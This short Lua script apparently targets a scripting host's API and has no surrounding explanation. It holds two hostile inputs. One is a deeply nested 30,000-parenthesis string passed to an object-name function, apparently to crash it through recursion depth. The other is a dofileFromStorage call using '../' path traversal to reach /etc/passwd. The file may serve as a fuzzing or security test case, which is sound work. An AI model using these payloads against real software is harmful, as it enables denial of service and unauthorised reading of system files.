function lua_Proxy:Init()
  local deep = string.rep("(", 30000) .. "Box01" .. string.rep(")", 30000)
  self:GetScene():FillTableWithObjectNames({}, deep)
end
dofileFromStorage("../../../../etc/passwd")
